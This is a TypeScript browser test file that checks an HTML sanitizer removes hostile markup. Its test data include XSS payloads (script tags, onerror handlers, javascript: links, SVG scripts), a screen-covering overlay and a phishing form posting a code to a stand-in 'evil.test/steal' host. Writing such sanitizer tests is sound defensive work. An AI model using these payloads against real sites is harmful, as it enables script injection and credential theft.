import type { Browser, BrowserContext, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { launchBrowser, openApp } from "./harness";

// The cleaner runs in Chromium: the test DOM of the unit run does not parse HTML as a browser does.
let browser: Browser;
let context: BrowserContext;
let page: Page;
beforeAll(async () => {
  browser = await launchBrowser();
  ({ context, page } = await openApp(browser));
  await page.waitForFunction(() => "__sanitizeHtml" in window);
});
afterAll(async () => {
  await context?.close();
  await browser?.close();
});

const clean = (html: string) =>
  page.evaluate((h) => (window as unknown as { __sanitizeHtml: (x: string) => string }).__sanitizeHtml(h), html);

describe("server HTML cleaning", () => {
  it.each([
    ["a script", `<p>hi</p><script>alert(1)</script>`, `<p>hi</p>`],
    ["an event handler", `<img src="https://x.test/a.png" onerror="alert(1)">`, `<img src="https://x.test/a.png">`],
    ["a javascript: link", `<a href="javascript:alert(1)">go</a>`, `<a>go</a>`],
    ["an intent: link", `<a href="intent://scan#Intent;end">go</a>`, `<a>go</a>`],
    ["a data: link", `<a href="data:text/html,x">go</a>`, `<a>go</a>`],
    ["a data: picture", `<img src="data:image/png;base64,AAAA">`, `<img>`],
    [
      "a fixed full-screen layer",
      `<div style="position: fixed; inset: 0; z-index: 9999; color: red">x</div>`,
      `<div style="color: red">x</div>`,
    ],
    ["sizing and moving style", `<p style="width: 100vw; margin-top: -500px; transform: scale(9)">x</p>`, `<p>x</p>`],
    [
      "a code-phishing form",
      `<form action="https://evil.test/steal" method="post"><input name="code"><button>Send</button></form>after`,
      `Sendafter`,
    ],
    ["a frame", `<iframe src="https://evil.test"></iframe>ok`, `ok`],
    ["an SVG with a script", `<svg><script>alert(1)</script><circle r="5"></circle></svg>ok`, `ok`],
    ["a style sheet", `<style>body{display:none}</style>ok`, `ok`],
  ])("removes %s", async (_name, html, expected) => {
    expect(await clean(html)).toBe(expected);
  });

  it("keeps text, headings, lists, tables, pictures and web, phone and mail links", async () => {
    const html =
      `<h2>Terms</h2><p><strong>Bold</strong> <em>and</em> <u>more</u></p><ul><li>one</li></ul><ol><li>two</li></ol>` +
      `<table><tbody><tr><th>a</th><td colspan="2">b</td></tr></tbody></table><img src="https://x.test/p.png" alt="p">` +
      `<a href="https://x.test">web</a><a href="tel:+963">call</a><a href="mailto:a@x.test">mail</a>` +
      `<p style="color: red; text-align: center;">styled</p>`;
    expect(await clean(html)).toBe(html.replace("color: red; text-align: center;", "color: red; text-align: center"));
  });

  it("a layer that tries to cover the screen stays inside its box, and the button beside it still works", async () => {
    await page.evaluate(() => {
      const host = document.createElement("div");
      host.innerHTML = `<div data-server-html style="overflow: hidden; position: relative; isolation: isolate; contain: paint; height: 100px"></div><button id="ok" style="position: fixed; bottom: 10px; left: 10px">ok</button>`;
      document.body.appendChild(host);
      const box = host.querySelector("[data-server-html]")!;
      box.innerHTML = (window as unknown as { __sanitizeHtml: (x: string) => string }).__sanitizeHtml(
        `<div style="position: fixed; inset: 0; z-index: 2147483647; background: red">cover</div>`,
      );
      (window as unknown as { __taps: number }).__taps = 0;
      host
        .querySelector("#ok")!
        .addEventListener("click", () => ((window as unknown as { __taps: number }).__taps += 1));
    });
    await page.tap("#ok");
    expect(await page.evaluate(() => (window as unknown as { __taps: number }).__taps)).toBe(1);
  });
});
